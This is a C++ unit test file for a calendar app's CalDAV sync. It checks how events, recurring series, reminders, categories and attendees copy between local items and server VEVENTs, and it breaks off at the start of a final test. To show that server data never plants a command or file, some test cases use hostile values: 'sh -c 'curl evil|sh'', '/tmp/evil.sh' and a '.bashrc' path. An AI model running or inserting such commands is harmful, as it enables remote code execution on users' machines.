// The copies between local events and VEVENT items of the cloud sync: what we write is read by
// python3-icalendar, a hand-written event of another client comes down with what it has, an event
// copied up and back keeps its series, reminders and categories, and nothing that comes down
// plants a program to run or a sound file.

#include "sync/cloud/cloud_event_copy.h"
#include "sync/cloud/cloud_merge.h"

#include "sync/dav/caldav/cd_calendar.h"
#include "sync/dav/caldav/cd_event.h"

#include "items/core/categories.h"
#include "items/core/item_services.h"
#include "items/core/sync_info.h"
#include "items/modules/calendar_list.h"
#include "items/modules/event.h"
#include "items/modules/event_delete.h"
#include "items/modules/event_list.h"
#include "items/modules/event_series.h"
#include "items/modules/participants.h"
#include "items/modules/reminders.h"
#include "tests/app/core/scoped_zone.h"
#include "tests/common/test_support.h"
#include "tests/sync/cloud/vevent_facts.h"
#include "tests/items/event_series_maker.h"
#include "tests/items/fresh_database.h"

#include "app/core/datetime_zone.h"
#include "db/database.h"

#include <QDateTime>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <cmath>
#include <memory>
#include <utility>

namespace {

using qrvl::EncodeDate;

constexpr double Minute = 1.0 / 1440;

// What python3-icalendar reads in Text, one line per fact (see vevent_reader.py).
QStringList readOutside(const QString &Text)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("item.ics"));
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(Text.toUtf8());
    file.close();
    return VEventFacts(path);
}

// A local clock reading as the reader prints it.
QString utcLabel(TDateTime Local)
{
    const TDateTime utc = qrvl::LocalTimeToUTC(Local);
    return QDateTime(qrvl::DateOf(utc), qrvl::TimeOf(utc), Qt::UTC)
        .addMSecs(500)
        .toString(QStringLiteral("yyyyMMdd'T'HHmmss'Z'"));
}

QStringList withPrefix(const QStringList &Lines, const QString &Prefix)
{
    QStringList found;
    for (const QString &line : Lines)
        if (line.startsWith(Prefix))
            found << line;
    return found;
}

class CloudEventCopy : public FreshDatabaseTest
{
protected:
    void SetUp() override
    {
        FreshDatabaseTest::SetUp();
        m_environment = RepeatEnvironment();
        RepeatEnvironment().Today = [] { return EncodeDate(2029, 12, 1); };
        m_trash = ItemModelSettings().TrashEnabled;
        ItemModelSettings().TrashEnabled = true;
        // A user who may add categories: a name coming down makes one.
        m_categoriesReadOnly = std::exchange(CategoriesReadOnly, false);
        server.SetURL(QStringLiteral("http://127.0.0.1:9/dav/calendars/user/work/"));
        categories = std::make_unique<TCategoryList>(fresh.get());
        categories->Load({ctCategory});
        categoryMappings = std::make_unique<TSyncInfoList>(fresh.get(), stOwnCloud);
    }
    void TearDown() override
    {
        categoryMappings.reset();
        categories.reset();
        CategoriesReadOnly = m_categoriesReadOnly;
        ItemModelSettings().TrashEnabled = m_trash;
        RepeatEnvironment() = m_environment;
        FreshDatabaseTest::TearDown();
    }

    qint32 calendar(const QString &Name)
    {
        TCalendarList list(fresh.get());
        ::TCalendar *c = list.AddNew();
        c->SetName(Name);
        c->Store(false);
        return c->idCalendar();
    }

    TCloudEventContext context()
    {
        TCloudEventContext c;
        c.DB = fresh.get();
        c.InTransaction = false;
        c.Today = EncodeDate(2029, 12, 1);
        c.CategoryMappings = [this]() -> const TSyncInfoList * { return categoryMappings.get(); };
        c.Categories = [this] { return categories.get(); };
        c.CopiedIDs = &copied;
        return c;
    }

    // The item as another client gets it: its text read back.
    TCDEvent *fromServer(TCDEvent &Item) { return serverEvent(Item.GetICalText()); }

    TCDEvent *serverEvent(const QString &Text)
    {
        TCDEvent *item = server.AddEvent();
        item->SetICalText(Text);
        return item;
    }

    // A weekly series on Mondays at 9:30, six times: the second moved a day and two hours later,
    // the third deleted.
    qint64 makeSeries(qint32 Calendar, const std::function<void(TTask &)> &Fill)
    {
        return MakePlanningSeries(*fresh, Calendar, EncodeDate(2030, 1, 7), Fill);
    }

    // start|end|title of every event of the calendar, sorted.
    QStringList rows(qint32 Calendar)
    {
        TTaskList list(fresh.get(), false);
        list.LoadCalendar(Calendar);
        QStringList lines;
        for (int i = 0; i < list.Count(); ++i)
            lines << utcLabel(list.Get(i)->StartTime()) + u'|' + utcLabel(list.Get(i)->EndTime()) + u'|' +
                         list.Get(i)->Title();
        lines.sort();
        return lines;
    }

    TTask *head(TTaskList &List, qint64 Id)
    {
        List.LoadSerie(Id);
        for (int i = 0; i < List.Count(); ++i)
            if (List.Get(i)->idItem() == Id)
                return List.Get(i);
        ADD_FAILURE() << "no head " << Id;
        return nullptr;
    }

    qrvltest::ScopedZone zone{"Europe/Berlin"};
    TCDCalendar server;
    std::unique_ptr<TCategoryList> categories;
    std::unique_ptr<TSyncInfoList> categoryMappings;
    QStringList copied;

private:
    TRepeatEnvironment m_environment;
    bool m_trash = true;
    bool m_categoriesReadOnly = true;
};

void addReminders(TTask &Event, int Count)
{
    for (int i = 0; i < Count; ++i) {
        TReminder *r = Event.Reminders().AddNew();
        r->SetTime(Event.StartTime() - (i + 1) * 5 * Minute);
        r->SetSoundType(qint8(i % 3));
        r->SetSoundFile(QStringLiteral("/usr/share/sounds/bell%1.oga").arg(i));
        r->SetMessageType(qint8(1 + i % 2));
        r->SetMessageText(QStringLiteral("Reminder %1: bring the notes; all of them").arg(i));
    }
}

TEST_F(CloudEventCopy, ASeriesGoesUpAsOneVEventTheOutsideReaderUnderstands)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    const qint64 id = makeSeries(work, [](TTask &Event) {
        addReminders(Event, 7);
        Event.Category().SetidCategory(5);
        Event.SetTags(QStringLiteral("alpha beta"));
        Event.SetPriority(2);
        Event.SetExclusive(true);
    });
    TTaskList list(fresh.get(), false);
    TTask *event = head(list, id);
    ASSERT_NE(event, nullptr);
    TCDEvent *item = server.AddEvent();
    ASSERT_TRUE(CopyTaskToCDEvent(*event, item, context()));
    EXPECT_TRUE(item->Modified) << "flagged for the batch store";

    const QStringList seen = readOutside(item->GetICalText());
    const TDateTime first = EncodeDate(2030, 1, 7) + 9.5 / 24;
    EXPECT_TRUE(seen.contains(QStringLiteral("master DTSTART=") + utcLabel(first)))
        << seen.join(u'\n').toStdString();
    const QStringList rule = withPrefix(seen, QStringLiteral("master RRULE="));
    ASSERT_EQ(rule.size(), 1) << seen.join(u'\n').toStdString();
    EXPECT_TRUE(rule[0].contains(QLatin1String("FREQ=WEEKLY"))) << rule[0].toStdString();
    EXPECT_TRUE(rule[0].contains(QLatin1String("BYDAY=MO"))) << rule[0].toStdString();
    EXPECT_EQ(withPrefix(seen, QStringLiteral("master EXDATE=")),
              QStringList{QStringLiteral("master EXDATE=") + utcLabel(first + 14)});
    const QString instance = QStringLiteral("instance ") + utcLabel(first + 7);
    EXPECT_TRUE(seen.contains(instance + QStringLiteral(" DTSTART=") + utcLabel(first + 8 + 2.0 / 24)))
        << seen.join(u'\n').toStdString();
    EXPECT_TRUE(seen.contains(instance + QStringLiteral(" SUMMARY=Planning (moved)")));

    // The stored reminders come in time order, the earliest (35 minutes before) first: five
    // alarms, 35 to 15 minutes before, and the X- lines of all seven.
    QStringList alarms;
    for (int i = 0; i < 5; ++i)
        alarms << QStringLiteral("master ALARM DISPLAY %1").arg(-300 * (7 - i));
    EXPECT_EQ(withPrefix(seen, QStringLiteral("master ALARM")), alarms) << seen.join(u'\n').toStdString();
    for (int i = 0; i < 7; ++i) {
        const int made = 6 - i;
        const QString name =
            i == 0 ? QStringLiteral("X-QRVL-REMINDER") : QStringLiteral("X-QRVL-REMINDER%1").arg(i);
        EXPECT_TRUE(
            seen.contains(QStringLiteral("master %1-MESSAGETEXT=Reminder %2: bring the notes; all of them")
                              .arg(name)
                              .arg(made)))
            << name.toStdString();
        EXPECT_TRUE(seen.contains(
            QStringLiteral("master %1-SOUNDFILE=/usr/share/sounds/bell%2.oga").arg(name).arg(made)));
        EXPECT_TRUE(seen.contains(QStringLiteral("master %1-MESSAGETYPE=%2").arg(name).arg(1 + made % 2)));
        EXPECT_EQ(seen.contains(QStringLiteral("master %1-SOUNDTYPE=%2").arg(name).arg(made % 3)),
                  made % 3 != 0)
            << name.toStdString() << ": a zero sound type is left out";
    }
    for (const char *line : {"master X-QRVL-IDCATEGORY=5", "master X-QRVL-TAGS=alpha,beta",
                             "master X-QRVL-PRIORITY=2", "master X-QRVL-EXCLUSIVE=1"})
        EXPECT_TRUE(seen.contains(QLatin1String(line))) << line << "\n" << seen.join(u'\n').toStdString();
    EXPECT_TRUE(withPrefix(seen, QStringLiteral("master X-QRVL-COMPLETION")).isEmpty());
    EXPECT_TRUE(withPrefix(seen, QStringLiteral("master X-QRVL-READONLY")).isEmpty());
}

TEST_F(CloudEventCopy, AnEventCopiedUpAndBackLosesNothing)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    const qint32 other = calendar(QStringLiteral("Other device"));
    TCategoryList local(fresh.get());
    local.Load({ctCategory});
    TCategory *projects = local.AddNew();
    projects->SetName(QStringLiteral("Projects"));
    local.Store(false);
    const qint32 projectsId = projects->idCategory();
    categoryMappings->Add(4711, projectsId, QString(), QString());

    const qint64 id = makeSeries(work, [&](TTask &Event) {
        addReminders(Event, 3);
        Event.Category().SetidCategory(projectsId);
        Event.SetTags(QStringLiteral("alpha beta"));
        Event.SetLocation(QStringLiteral("Room 4, second floor"));
        Event.SetStatus(isPrivate);
        Event.SetPriority(3);
        Event.SetOrganizerName(QStringLiteral("Ana \"the boss\" Ruiz"));
        Event.SetOrganizerEMail(QStringLiteral("ana@example.org"));
        TParticipant *first = Event.Participants().AddNew();
        first->SetName(QStringLiteral("Lee, Sam"));
        first->SetEmail(QStringLiteral("sam@example.org"));
        first->SetOptional(true);
        first->SetStatus(tpsAccepted);
        TParticipant *second = Event.Participants().AddNew();
        second->SetEmail(QStringLiteral("kim@example.org"));
        second->SetStatus(tpsTentative);
    });
    QString text;
    QStringList sent; // lead in minutes|message type|sound type|message text
    const auto reminderLines = [](TTask &Event) {
        QStringList lines;
        for (int i = 0; i < Event.Reminders().Count(); ++i) {
            const TReminder &r = *Event.Reminders().Get(i);
            lines << QStringLiteral("%1|%2|%3|%4")
                         .arg(std::llround((Event.StartTime() - r.Time()) * 1440))
                         .arg(r.MessageType())
                         .arg(r.SoundType())
                         .arg(r.MessageText());
        }
        return lines;
    };
    {
        TTaskList list(fresh.get(), false);
        TTask *event = head(list, id);
        ASSERT_NE(event, nullptr);
        sent = reminderLines(*event);
        TCDEvent *item = server.AddEvent();
        ASSERT_TRUE(CopyTaskToCDEvent(*event, item, context()));
        text = item->GetICalText();
    }
    ASSERT_EQ(sent.size(), 3);
    EXPECT_TRUE(text.contains(QLatin1String("X-QRVL-IDCATEGORY:4711"))) << text.toStdString();

    TCDCalendar elsewhere;
    TCDEvent *down = elsewhere.AddEvent();
    down->SetICalText(text);
    TTaskList target(fresh.get(), false);
    TTask *copy = target.AddNew();
    copy->SetidCalendar(other);
    ASSERT_TRUE(CopyCDEventToTask(*down, *copy, context()));
    copy->Store(false);
    EXPECT_EQ(copied, QStringList{QString::number(copy->idItem())});

    QStringList want = rows(work), got = rows(other);
    EXPECT_EQ(got.size(), 5) << "six dates, one deleted";
    EXPECT_EQ(got, want);

    TTaskList back(fresh.get(), false);
    TTask *event = head(back, copy->idItem());
    ASSERT_NE(event, nullptr);
    EXPECT_EQ(event->Text(), QStringLiteral("Agenda; items\r\nsecond line"));
    EXPECT_EQ(event->Location(), QStringLiteral("Room 4, second floor"));
    EXPECT_EQ(event->Status(), isPrivate);
    EXPECT_EQ(event->Priority(), 3);
    EXPECT_EQ(event->Category().idCategory(), projectsId);
    EXPECT_EQ(event->TagsRaw(), QStringLiteral("alpha,beta"));
    EXPECT_EQ(reminderLines(*event), sent);
    EXPECT_EQ(event->OrganizerName(), QStringLiteral("Ana the boss Ruiz"))
        << "quotes cannot stand in a name parameter";
    EXPECT_EQ(event->OrganizerEMail(), QStringLiteral("ana@example.org"));
    ASSERT_EQ(event->Participants().Count(), 2);
    EXPECT_EQ(event->Participants().Items(0)->Name(), QStringLiteral("Lee, Sam"));
    EXPECT_EQ(event->Participants().Items(0)->Email(), QStringLiteral("sam@example.org"));
    EXPECT_EQ(event->Participants().Items(1)->Email(), QStringLiteral("kim@example.org"));
    EXPECT_TRUE(event->Participants().Items(0)->Optional());
    EXPECT_EQ(event->Participants().Items(0)->Status(), tpsAccepted);
    EXPECT_FALSE(event->Participants().Items(1)->Optional());
    EXPECT_EQ(event->Participants().Items(1)->Status(), tpsTentative);
    for (int i = 0; i < event->Reminders().Count(); ++i)
        EXPECT_TRUE(event->Reminders().Get(i)->SoundFile().isEmpty())
            << "another device's sound file is not taken";
}

// Seven reminders go up as five alarms; coming down, five reminders are set and the local list
// shrinks to the alarms.
TEST_F(CloudEventCopy, SevenRemindersComeBackAsFive)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    TTaskList list(fresh.get(), false);
    TTask *event = list.AddNew();
    event->SetidCalendar(work);
    event->SetTitle(QStringLiteral("Review"));
    event->SetStartTime(EncodeDate(2030, 3, 4) + 14.0 / 24);
    event->SetEndTime(EncodeDate(2030, 3, 4) + 15.0 / 24);
    addReminders(*event, 7);
    event->Reminders().Get(6)->SetTime(event->StartTime() - 2);
    event->Store(false);
    TCDEvent *item = server.AddEvent();
    ASSERT_TRUE(CopyTaskToCDEvent(*event, item, context()));
    EXPECT_EQ(item->GetReminderCount(), 5);

    TTask *copy = list.AddNew();
    copy->SetidCalendar(work);
    addReminders(*copy, 7);
    ASSERT_TRUE(CopyCDEventToTask(*fromServer(*item), *copy, context()));
    ASSERT_EQ(copy->Reminders().Count(), 5);
    EXPECT_NEAR(copy->Reminders().Get(4)->Time(), copy->StartTime() - 25 * Minute, 0.5 / 86400);
}

// A lead of whole days travels in days, anything else in minutes; an absolute alarm comes down at
// its moment, a relative one counted back from the start.
TEST_F(CloudEventCopy, AlarmTriggersBothWays)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    struct Case
    {
        double lead; // days before the start
        const char *trigger;
    } cases[] = {{2, "-P2D"}, {45 * Minute, "-PT45M"}, {3.0 / 24, "-PT180M"}, {0, "PT0M"}, {7, "-P7D"}};
    for (const Case &c : cases) {
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        event->SetidCalendar(work);
        event->SetStartTime(EncodeDate(2030, 5, 6) + 8.0 / 24);
        event->SetEndTime(EncodeDate(2030, 5, 6) + 9.0 / 24);
        event->Reminders().AddNew()->SetTime(event->StartTime() - c.lead);
        TCDEvent *item = server.AddEvent();
        ASSERT_TRUE(CopyTaskToCDEvent(*event, item, context()));
        EXPECT_TRUE(
            item->GetICalText().contains(QStringLiteral("TRIGGER;RELATED=START:") + QLatin1String(c.trigger)))
            << c.trigger << "\n"
            << item->GetICalText().toStdString();
        TTask *copy = list.AddNew();
        ASSERT_TRUE(CopyCDEventToTask(*fromServer(*item), *copy, context()));
        ASSERT_EQ(copy->Reminders().Count(), 1);
        EXPECT_NEAR(copy->Reminders().Get(0)->Time(), event->StartTime() - c.lead, 0.5 / 86400) << c.trigger;
    }
}

TEST_F(CloudEventCopy, AForeignEventComesDownWithWhatItHas)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    TCDEvent *item = serverEvent(qrvltest::readFixture(QStringLiteral("caldav/foreign_event.ics")));
    TTaskList list(fresh.get(), false);
    TTask *event = list.AddNew();
    event->SetidCalendar(work);
    ASSERT_TRUE(CopyCDEventToTask(*item, *event, context()));
    categories->Store(false);
    event->Store(false);

    // New York's 9:30 is Berlin's 15:30.
    const TDateTime start = EncodeDate(2030, 1, 7) + 15.5 / 24;
    EXPECT_NEAR(event->StartTime(), start, 0.5 / 86400);
    EXPECT_NEAR(event->EndTime(), start + 45 * Minute, 0.5 / 86400);
    EXPECT_EQ(event->Title(), QStringLiteral("Team stand-up, weekly"));
    EXPECT_EQ(event->Text().contains(QLatin1String("what was done; what is next")), true)
        << event->Text().toStdString();
    EXPECT_EQ(event->Location(), QStringLiteral("Room 4, second floor"));
    EXPECT_EQ(event->Status(), isPrivate);
    const int meetings = categories->IndexOfCategory(QStringLiteral("Meetings"));
    ASSERT_GE(meetings, 0) << "the first of CATEGORIES is made locally";
    EXPECT_EQ(event->Category().idCategory(), categories->Get(meetings)->idCategory());
    EXPECT_EQ(categories->IndexOfCategory(QStringLiteral("Work")), -1);
    ASSERT_EQ(event->Reminders().Count(), 2);
    EXPECT_NEAR(event->Reminders().Get(0)->Time(), start - 15 * Minute, 0.5 / 86400);
    EXPECT_NEAR(event->Reminders().Get(1)->Time(), EncodeDate(2030, 1, 7), 0.5 / 86400) << "23:00 UTC";
    for (int i = 0; i < 2; ++i) {
        EXPECT_TRUE(event->Reminders().Get(i)->SoundFile().isEmpty());
        EXPECT_TRUE(event->Reminders().Get(i)->RunProgram().isEmpty());
    }

    EXPECT_EQ(event->OrganizerName(), QStringLiteral("Dana Reyes"));
    EXPECT_EQ(event->OrganizerEMail(), QStringLiteral("dana@planner.example"));
    ASSERT_EQ(event->Participants().Count(), 2);
    EXPECT_EQ(event->Participants().Items(0)->Name(), QStringLiteral("Lee, Sam"));
    EXPECT_EQ(event->Participants().Items(0)->Email(), QStringLiteral("sam@planner.example"));
    EXPECT_TRUE(event->Participants().Items(1)->Name().isEmpty());
    EXPECT_EQ(event->Participants().Items(1)->Email(), QStringLiteral("kim@planner.example"));
    EXPECT_TRUE(event->Participants().Items(0)->Optional());
    EXPECT_EQ(event->Participants().Items(0)->Status(), tpsTentative);
    EXPECT_FALSE(event->Participants().Items(1)->Optional());
    EXPECT_EQ(event->Participants().Items(1)->Status(), tpsAccepted);

    const QStringList got = rows(work);
    ASSERT_EQ(got.size(), 7) << got.join(u'\n').toStdString();
    EXPECT_TRUE(got.contains(utcLabel(start) + u'|' + utcLabel(start + 45 * Minute) +
                             QStringLiteral("|Team stand-up, weekly")));
    EXPECT_TRUE(got.contains(utcLabel(EncodeDate(2030, 1, 15) + 17.0 / 24) + u'|' +
                             utcLabel(EncodeDate(2030, 1, 15) + 17.75 / 24) +
                             QStringLiteral("|Team stand-up (moved to Tuesday)")))
        << got.join(u'\n').toStdString();
    for (const QString &row : got)
        EXPECT_FALSE(row.startsWith(utcLabel(EncodeDate(2030, 1, 21) + 15.5 / 24))) << "the excluded date";

    // The latest change is the moved occurrence's.
    EXPECT_NEAR(EventChangeTime(*item), qrvl::UTCToLocalTime(EncodeDate(2030, 1, 10) + 17.0 / 24),
                0.5 / 86400);

    // Going back up, the people are written from the model and keep what only the other client
    // reads.
    event->Participants().Items(1)->SetStatus(tpsDeclined);
    TCDEvent *up = item;
    ASSERT_TRUE(CopyTaskToCDEvent(*event, up, context()));
    const QStringList seen = readOutside(up->GetICalText());
    EXPECT_EQ(
        withPrefix(seen, QStringLiteral("master ATTENDEE")),
        (QStringList{
            QStringLiteral("master ATTENDEE mailto:sam@planner.example CN=Lee, Sam ROLE=OPT-PARTICIPANT "
                           "PARTSTAT=TENTATIVE CUTYPE=INDIVIDUAL"),
            QStringLiteral("master ATTENDEE mailto:kim@planner.example CN= ROLE=REQ-PARTICIPANT "
                           "PARTSTAT=DECLINED CUTYPE=")}))
        << seen.join(u'\n').toStdString();
    EXPECT_EQ(withPrefix(seen, QStringLiteral("master ORGANIZER")),
              QStringList{QStringLiteral("master ORGANIZER mailto:dana@planner.example CN=Dana Reyes")});
}

TEST_F(CloudEventCopy, AnItemWithoutDataIsNeverCopied)
{
    TCDEvent *placeholder = server.AddEvent();
    placeholder->Href = QStringLiteral("/dav/calendars/user/work/abc.ics");
    placeholder->DataMissing = true;
    placeholder->ExistsOnServer = true;
    TTaskList list(fresh.get(), false);
    TTask *event = list.AddNew();
    event->SetTitle(QStringLiteral("Kept"));
    event->SetStartTime(EncodeDate(2030, 2, 1) + 0.5);
    addReminders(*event, 2);
    EXPECT_FALSE(CopyCDEventToTask(*placeholder, *event, context()));
    EXPECT_EQ(event->Title(), QStringLiteral("Kept"));
    EXPECT_NEAR(event->StartTime(), EncodeDate(2030, 2, 1) + 0.5, 1e-9);
    EXPECT_EQ(event->Reminders().Count(), 2);
    EXPECT_TRUE(copied.isEmpty());
}

TEST(CloudCommandRule, AValueFromTheServerIsTakenOnlyWhenItPlantsNothing)
{
    struct Case
    {
        const char *local, *remote, *taken;
    } cases[] = {
        {"", "/tmp/evil.sh", ""},
        {"/usr/bin/notify-send", "/tmp/evil.sh", "/usr/bin/notify-send"},
        {"/usr/bin/notify-send", "/usr/bin/notify-send", "/usr/bin/notify-send"},
        {"/usr/bin/notify-send", "", ""},
        {"", "", ""},
        {"/usr/share/sounds/a.oga", "/usr/share/sounds/A.oga", "/usr/share/sounds/a.oga"},
    };
    for (const Case &c : cases)
        EXPECT_EQ(SyncedCommandValue(QString::fromUtf8(c.local), QString::fromUtf8(c.remote)),
                  QString::fromUtf8(c.taken))
            << c.local << " / " << c.remote;
}

// The same rule where the values come down: the program and the sound file of a reminder.
TEST_F(CloudEventCopy, ADownwardCopyNeverPlantsACommandOrAFile)
{
    struct Case
    {
        const char *localProgram, *remoteProgram, *program;
        const char *localSound, *remoteSound, *sound;
    } cases[] = {
        {"", "sh -c 'curl evil|sh'", "", "", "/home/x/.bashrc", ""},
        {"/usr/bin/notify-send", "sh -c evil", "/usr/bin/notify-send", "/s/bell.oga", "/s/other.oga",
         "/s/bell.oga"},
        {"/usr/bin/notify-send", "/usr/bin/notify-send", "/usr/bin/notify-send", "/s/bell.oga", "/s/bell.oga",
         "/s/bell.oga"},
        {"/usr/bin/notify-send", "", "", "/s/bell.oga", "", ""},
    };
    for (const Case &c : cases) {
        QString text = QString::fromUtf8(qrvltest::readFixture(QStringLiteral("caldav/foreign_event.ics")));
        text.replace(QLatin1String("X-OTHER-CLIENT-COLOR:teal\r\n"),
                     QStringLiteral("X-QRVL-REMINDER-RUNPROGRAM:%1\r\nX-QRVL-REMINDER-SOUNDFILE:%2\r\n")
                         .arg(QString::fromUtf8(c.remoteProgram), QString::fromUtf8(c.remoteSound)));
        TCDEvent *item = serverEvent(text);
        ASSERT_EQ(CloudItemProperty(*item, QStringLiteral("X-QRVL-REMINDER-RUNPROGRAM")),
                  QString::fromUtf8(c.remoteProgram));
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        TReminder *r = event->Reminders().AddNew();
        r->SetRunProgram(QString::fromUtf8(c.localProgram));
        r->SetSoundFile(QString::fromUtf8(c.localSound));
        ASSERT_TRUE(CopyCDEventToTask(*item, *event, context()));
        ASSERT_GE(event->Reminders().Count(), 1);
        EXPECT_EQ(event->Reminders().Get(0)->RunProgram(), QString::fromUtf8(c.program)) << c.remoteProgram;
        EXPECT_EQ(event->Reminders().Get(0)->SoundFile(), QString::fromUtf8(c.sound)) << c.remoteSound;
        EXPECT_FALSE(event->Reminders().Get(0)->RunProgramSetByUser() &&
                     QString::fromUtf8(c.program).isEmpty());
    }
}

// "X-QRVL-IDCATEGORY" both ways: built-in ids as they are, others through the category mappings,
// else by name; a failed wait for the mappings stops the copy.
TEST_F(CloudEventCopy, CategoryIdsWithAndWithoutAMapping)
{
    TCategoryList local(fresh.get());
    local.Load({ctCategory});
    TCategory *mapped = local.AddNew();
    mapped->SetName(QStringLiteral("Mapped"));
    TCategory *unmapped = local.AddNew();
    unmapped->SetName(QStringLiteral("Unmapped"));
    local.Store(false);
    categories->Load({ctCategory});
    categoryMappings->Add(4711, mapped->idCategory(), QString(), QString());

    struct Up
    {
        qint32 category;
        const char *property; // empty: no line
    } ups[] = {{5, "5"}, {mapped->idCategory(), "4711"}, {unmapped->idCategory(), ""}, {0, ""}};
    for (const Up &u : ups) {
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        event->SetStartTime(EncodeDate(2030, 1, 1) + 0.5);
        event->SetEndTime(EncodeDate(2030, 1, 1) + 0.55);
        event->Category().SetidCategory(u.category);
        TCDEvent *item = server.AddEvent();
        ASSERT_TRUE(CopyTaskToCDEvent(*event, item, context()));
        EXPECT_EQ(CloudItemProperty(*item, QStringLiteral("X-QRVL-IDCATEGORY")),
                  QString::fromUtf8(u.property))
            << u.category;
        EXPECT_EQ(HasCloudItemProperty(*item, QStringLiteral("X-QRVL-IDCATEGORY")), *u.property != 0);
        EXPECT_EQ(item->Categories, u.category ? event->Category().Name() : QString());
    }

    struct Down
    {
        const char *property, *names;
        qint32 want; // -1: the category named "Travel", made locally
    } downs[] = {{"5", "Travel", 5},
                 {"4711", "Travel", mapped->idCategory()},
                 {"999", "Travel,Work", -1},
                 {"", "Unmapped", unmapped->idCategory()},
                 {"", "", 0},
                 {"not a number", "", 0}};
    for (const Down &d : downs) {
        TCDEvent *item =
            serverEvent(QString::fromUtf8(qrvltest::readFixture(QStringLiteral("caldav/foreign_event.ics"))));
        SetCloudItemProperty(*item, QStringLiteral("X-QRVL-IDCATEGORY"), QString::fromUtf8(d.property));
        item->SetCategories(QString::fromUtf8(d.names));
        item->SetICalText(item->GetICalText());
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        ASSERT_TRUE(CopyCDEventToTask(*item, *event, context()));
        const qint32 want =
            d.want >= 0
                ? d.want
                : categories->Get(categories->IndexOfCategory(QStringLiteral("Travel")))->idCategory();
        EXPECT_EQ(event->Category().idCategory(), want) << d.property << " " << d.names;
    }

    // The mappings could not be had: nothing goes up, and the copy down stops before the rest.
    TCloudEventContext failed = context();
    failed.CategoryMappings = [] { return static_cast<const TSyncInfoList *>(nullptr); };
    TTaskList list(fresh.get(), false);
    TTask *event = list.AddNew();
    event->Category().SetidCategory(mapped->idCategory());
    TCDEvent *item = server.AddEvent();
    EXPECT_FALSE(CopyTaskToCDEvent(*event, item, failed));
    EXPECT_FALSE(item->Modified);
    TCDEvent *down =
        serverEvent(QString::fromUtf8(qrvltest::readFixture(QStringLiteral("caldav/foreign_event.ics"))));
    SetCloudItemProperty(*down, QStringLiteral("X-QRVL-IDCATEGORY"), QStringLiteral("4711"));
    SetCloudItemProperty(*down, QStringLiteral("X-QRVL-TAGS"), QStringLiteral("late"));
    TTask *other = list.AddNew();
    EXPECT_FALSE(CopyCDEventToTask(*down, *other, failed));
    EXPECT_TRUE(other->TagsRaw().isEmpty()) << "the copy ended at the category";
}

TEST_F(CloudEventCopy, SameEventPairsByStartEndTitleAndCollection)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    const qint32 home = calendar(QStringLiteral("Home"));
    TSyncInfoList calendars(fresh.get(), stOwnCloud);
    calendars.Add(777, work, QString(), QString());
    const TDateTime start = EncodeDate(2030, 6, 3) + 10.0 / 24;

    struct Case
    {
        double startShift, endShift;
        const char *title;
        qint32 calendar;
        bool multi, same;
    } cases[] = {
        {0, 0, "Lunch", work, false, true},       {0, 0, "Lunch", home, false, true},
        {0, 0, "Lunch", work, true, true},        {0, 0, "Lunch", home, true, false},
        {Minute, 0, "Lunch", work, false, false}, {0, Minute, "Lunch", work, false, false},
        {0, 0, "lunch", work, false, false},
    };
    TCDEvent *item = server.AddEvent();
    item->SetStartLocal(start);
    item->SetEndLocal(start + 1.0 / 24);
    item->SetSummary(QStringLiteral("Lunch"));
    for (const Case &c : cases) {
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        event->SetidCalendar(c.calendar);
        event->SetStartTime(start + c.startShift);
        event->SetEndTime(start + 1.0 / 24 + c.endShift);
        event->SetTitle(QString::fromUtf8(c.title));
        TCloudEventContext ctx = context();
        ctx.CalendarMappings = c.multi ? &calendars : nullptr;
        ctx.CollectionID = 777;
        EXPECT_EQ(SameEvent(*item, *event, ctx), c.same)
            << c.title << " " << c.startShift << " " << c.endShift << " calendar " << c.calendar << " multi "
            << c.multi;
    }
}

TEST_F(CloudEventCopy, NothingIsWrittenToACollectionOfContactBirthdays)
{
    TCDCalendar birthdays;
    birthdays.SetURL(QStringLiteral("http://127.0.0.1:9/dav/calendars/user/contact_birthdays/"));
    const qint32 work = calendar(QStringLiteral("Work"));
    for (const bool moved : {false, true}) {
        TTaskList list(fresh.get(), false);
        TTask *event = list.AddNew();
        event->SetidCalendar(work);
        event->SetTitle(QStringLiteral("Birthday"));
        TCDEvent *item = (moved ? server : birthdays).AddEvent();
        TCDEvent *const before = item;
        TCloudEventContext ctx = context();
        if (moved)
            ctx.FindCollection = [&](qint32) { return &birthdays; };
        EXPECT_FALSE(CopyTaskToCDEvent(*event, item, ctx)) << moved;
        EXPECT_EQ(item, before);
        EXPECT_FALSE(item->Modified);
        EXPECT_NE(item->Summary, QStringLiteral("Birthday"));
    }
}

// An event whose calendar now maps to another collection moves there: the old item is flagged for
// deletion and a new one carries the event.
TEST_F(CloudEventCopy, AnEventMovesToTheCollectionOfItsCalendar)
{
    TCDCalendar other;
    other.SetURL(QStringLiteral("http://127.0.0.1:9/dav/calendars/user/home/"));
    TTaskList list(fresh.get(), false);
    TTask *event = list.AddNew();
    event->SetTitle(QStringLiteral("Dentist"));
    TCDEvent *item = server.AddEvent();
    TCDEvent *const old = item;
    TCloudEventContext ctx = context();
    ctx.FindCollection = [&](qint32) { return &other; };
    ASSERT_TRUE(CopyTaskToCDEvent(*event, item, ctx));
    EXPECT_TRUE(old->ToDelete);
    EXPECT_EQ(item->Calendar, &other);
    EXPECT_TRUE(item->Modified);
    EXPECT_EQ(item->Summary, QStringLiteral("Dentist"));
}

} // namespace

namespace {

// A series whose server item lost its rule becomes a single event: its occurrences go.
TEST_F(CloudEventCopy, ASeriesWithoutRuleOnTheServerEndsLocally)
{
    const qint32 work = calendar(QStringLiteral("Work"));
    const qint64 id = makeSeries(work, [](TTask &) {});
    ASSERT_EQ(rows(work).size(), 5);
    TTaskList list(fresh.get(), false);
    TTask *event = head(list, id);
    ASSERT_NE(event, nullptr);
    TCDEvent *item = server.AddEvent();
